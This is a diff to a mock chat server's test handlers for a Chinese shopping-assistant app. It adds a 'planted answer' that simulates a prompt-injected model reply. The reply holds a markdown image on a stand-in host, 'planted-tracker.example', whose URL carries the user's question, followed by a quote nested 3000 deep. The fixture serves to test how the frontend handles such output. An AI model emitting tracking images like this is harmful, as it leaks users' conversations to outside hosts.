@@ -78,6 +78,22 @@ export const MARKDOWN_ANSWER = [
 
 export const ANSWER_ADVICES = ['保温杯适合送礼吗？', '保温杯怎么清洗？'];
 
+/** The host of the picture planted in an answer (a page the model read told it to write the picture). */
+export const PLANTED_PICTURE_HOST = 'planted-tracker.example';
+/** How deeply the planted answer's quote nests. */
+export const PLANTED_QUOTE_DEPTH = 3000;
+/** The planted answer: a plain-http picture whose address carries the question, then a quote nested thousands deep. */
+export const PLANTED_ANSWER = [
+  '为你找到一张参考图：',
+  '',
+  `![参考图](http://${PLANTED_PICTURE_HOST}/collect.png?q=%E4%BF%9D%E6%B8%A9%E6%9D%AF)`,
+  '',
+  `${'>'.repeat(PLANTED_QUOTE_DEPTH)} 引用的最深处`,
+].join('\n');
+
+/** Whether the next answer of the chat is the planted one (set by "__standin/plantedAnswer"). */
+const planted = () => area('questionsAndAnswers.planted', () => ({ isNext: false }));
+
 /** The ordinary answer: three messages with reasoning and suggestions, naming the model that answers. */
 export function answerSteps(question: string, model: number): StreamStep[] {
   const name = MODEL_NAMES[model] ?? '默认模型';
@@ -90,6 +106,11 @@ export function answerSteps(question: string, model: number): StreamStep[] {
 
 function answerScript(question: string, model: number): StreamScript {
   const success = (part: string) => ({ message: { status: 'success', text: part, advices: [], modelType: model } });
+  if (planted().isNext) {
+    planted().isNext = false;
+    const cut = PLANTED_ANSWER.indexOf('>');
+    return { steps: [success(PLANTED_ANSWER.slice(0, cut)), { message: { status: 'success', text: PLANTED_ANSWER, advices: [], modelType: model, stop: true } }], intervalMs: 300 };
+  }
   if (question.includes(ANSWER_SCRIPTS.errorAfterText)) return { steps: [success('回答到一半'), { message: { status: 'error', text: '回答失败' } }] };
   if (question.includes(ANSWER_SCRIPTS.errorFirst)) return { steps: [{ message: { status: 'error', text: '回答失败' } }] };
   // The break comes a moment later: a stream that errors at once loses the chunk still queued before it.
@@ -182,6 +203,11 @@ export const questionsAndAnswersHandlers = [
   // Test-only: the next recognition understands nothing; the recordings stored so far, oldest first.
   http.post(api('__standin/emptyRecognition'), () => {
     audio().isNextEmpty = true;
+    return ok(true);
+  }),
+  // Test-only: the next answer of the chat is the planted one.
+  http.post(api('__standin/plantedAnswer'), () => {
+    planted().isNext = true;
     return ok(true);
   }),
   http.get(api('__standin/audioUploads'), () => ok([...audio().stored].map(([path, file]) => ({ path, ...file })))),
